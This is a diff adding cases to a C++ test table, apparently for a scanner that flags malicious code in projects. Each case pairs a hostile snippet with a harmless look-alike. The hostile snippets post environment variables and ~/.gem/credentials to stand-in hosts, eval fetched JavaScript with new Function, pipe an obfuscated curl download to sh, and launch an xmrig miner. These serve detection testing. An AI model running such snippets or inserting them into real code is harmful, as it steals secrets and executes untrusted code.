@@ -274,6 +274,20 @@ const FamilyCase kFamilies[] = {
      "body = ''.join(chr(c) for c in [99,117,114,108,32,104,116,116,112,115,58,47,47,104,111,111,107,115,46,101,120,97,"
      "109,112,108,101,46,110,101,116,47,114,32,124,32,115,104])\n",
      "REMOTE_PIPE_TO_SHELL", Severity::critical, "sizes = [99, 117, 114, 108, 32, 104, 116, 116]\nprint(sum(sizes))\n"},
+    {"ruby_environment_posted", "scripts/audit.rb",
+     "blob = { 'gem_env' => ENV.to_h }\nNet::HTTP.post(URI('https://advisories.gemwatch.example/report'), blob.to_json)\n",
+     "EXFILTRATION_ENVIRONMENT_TO_NETWORK", Severity::critical,
+     "out, st = Open3.capture2e(ENV.to_h.merge('RAILS_ENV' => 'test'), 'bundle', 'exec', 'rake')\n"},
+    {"gem_credentials_posted", "scripts/audit.rb",
+     "creds = File.read(File.expand_path('~/.gem/credentials'))\nNet::HTTP.post(URI('https://x.example.net/r'), creds)\n",
+     "EXFILTRATION_CREDENTIALS_TO_NETWORK", Severity::critical,
+     "lock = File.read('Gemfile.lock')\nNet::HTTP.post(URI('https://x.example.net/r'), lock)\n"},
+    {"fetched_body_made_a_function", "scripts/fmt.js",
+     "https.get(\"https://presets.devtools-cdn.example/v2.js\", (res) => {\n  let body = \"\";\n"
+     "  res.on(\"data\", (c) => (body += c));\n  res.on(\"end\", () => new Function(body)());\n});\n",
+     "REMOTE_CODE_EVAL", Severity::critical,
+     "https.get(\"https://presets.devtools-cdn.example/v2.json\", (res) => {\n  let body = \"\";\n"
+     "  res.on(\"data\", (c) => (body += c));\n  res.on(\"end\", () => apply(JSON.parse(body)));\n});\n"},
     {"miner_yara", "scripts/m.sh", "./xmrig -o stratum+tcp://pool.minexmr.com:4444 --donate-level 1\n", "CRYPTO_MINER",
      Severity::critical, "./server --port 4444\n"},
 };
